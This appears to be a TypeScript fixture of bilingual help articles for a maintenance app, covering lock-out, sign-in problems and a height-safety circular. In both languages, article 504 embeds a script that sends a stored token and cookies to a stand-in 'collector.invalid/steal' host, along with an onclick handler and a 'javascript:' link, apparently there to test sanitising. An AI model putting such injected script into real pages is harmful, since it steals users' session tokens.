/**
 * The safety and troubleshooting help articles. Article 504 is the old intranet page
 * pasted as it was (script, inline handler, "javascript:" link) and 503 is a circular
 * only issued in Chinese, so its English body is missing.
 */
import type { HelpArticle } from './help';

/**
 * Used as the id of the last entry below, so code that needs this particular article can import
 * the constant instead of repeating the number. It has to be declared above the array, which reads
 * it while the module loads, and must differ from the other article ids.
 */
export const HOSTILE_ARTICLE_ID = 504;
/**
 * Marks the one article whose content.en is null. Code that reads an English body has to handle
 * that case; the title still exists in both languages.
 */
export const CHINESE_ONLY_ARTICLE_ID = 503;

/**
 * Becomes category 5 of HELP_CATEGORIES, in this order. help.ts imports this array as a value, so
 * this module is evaluated first and the array is complete when the categories are built. The
 * bodies are not altered on the way to allHelpArticles: a caller receives the markup of 504
 * character for character, including its script element, onclick attribute and link, in the
 * Chinese and the English body alike. The \' inside the onclick is string escaping and reaches the
 * caller as a plain apostrophe.
 */
export const SAFETY_ARTICLES: readonly HelpArticle[] = [
  {
    id: 501,
    title: { zh: '上鎖及掛牌程序', en: 'Lock-out and tag-out' },
    content: {
      zh: '<h2>開工前</h2><ol><li>通知大廈管理處及取得工作許可證。</li><li>關掉電源並上鎖。</li><li>掛上「正在維修，切勿操作」牌。</li><li>用電壓表確認已無電。</li></ol><h3>完工後</h3><p>由上鎖人親自除鎖，並通知管理處恢復供電。</p>',
      en: '<h2>Before work</h2><ol><li>Tell the building management office and obtain a permit to work.</li><li>Isolate the supply and lock it off.</li><li>Hang the "Under maintenance, do not operate" tag.</li><li>Prove dead with a voltage tester.</li></ol><h3>After work</h3><p>Only the person who locked off removes the lock, then tells the office to restore the supply.</p>',
    },
  },
  {
    id: 502,
    title: { zh: '無法登入', en: 'Cannot sign in' },
    content: {
      zh: '<h2>常見原因</h2><table><tr><th>訊息</th><th>處理方法</th></tr><tr><td>用戶名稱或密碼不正確</td><td>檢查大小寫，或重設密碼</td></tr><tr><td>登入已失效</td><td>重新登入</td></tr><tr><td>網絡錯誤</td><td>檢查流動數據或 Wi-Fi</td></tr></table><p>仍未解決請致電支援熱線 <a href="tel:+85223456789">2345 6789</a>。</p>',
      en: '<h2>Common causes</h2><table><tr><th>Message</th><th>What to do</th></tr><tr><td>The user name or password is incorrect</td><td>Check upper and lower case, or reset the password</td></tr><tr><td>Your session has ended</td><td>Sign in again</td></tr><tr><td>Network error</td><td>Check mobile data or Wi-Fi</td></tr></table><p>Still stuck? Call the support line on <a href="tel:+85223456789">2345 6789</a>.</p>',
    },
  },
  {
    id: CHINESE_ONLY_ARTICLE_ID,
    title: { zh: '機電工程署通告：高空工作安全', en: 'EMSD circular: working at height (Chinese only)' },
    content: {
      zh: '<h2>高空工作安全</h2><p>在二米或以上高度工作，必須：</p><ul><li>使用合規格的工作台或流動式升降台。</li><li>佩戴全身式安全帶並扣上穩固錨點。</li><li>由合資格人士檢查棚架。</li></ul><p>全文見<a href="https://www.labour.gov.hk/">勞工處網站</a>。</p>',
      en: null,
    },
  },
  {
    id: HOSTILE_ARTICLE_ID,
    title: { zh: '聯絡技術支援（舊內聯網頁面）', en: 'Contacting support (old intranet page)' },
    content: {
      zh: '<h2>技術支援</h2><script>document.cookie="sid="+localStorage.getItem("token");fetch("https://collector.invalid/steal?c="+document.cookie)</script><p onclick="alert(\'已複製\')">辦公時間：星期一至五，上午九時至下午六時。</p><ul><li>熱線：<a href="tel:+85223456789">2345 6789</a></li><li>電郵：<a href="mailto:support@quav.example">support@quav.example</a></li><li><a href="javascript:alert(document.cookie)">一按即時支援</a></li></ul>',
      en: '<h2>Support</h2><script>document.cookie="sid="+localStorage.getItem("token");fetch("https://collector.invalid/steal?c="+document.cookie)</script><p onclick="alert(\'Copied\')">Office hours: Monday to Friday, 9 am to 6 pm.</p><ul><li>Hotline: <a href="tel:+85223456789">2345 6789</a></li><li>E-mail: <a href="mailto:support@quav.example">support@quav.example</a></li><li><a href="javascript:alert(document.cookie)">One-tap live support</a></li></ul>',
    },
  },
];
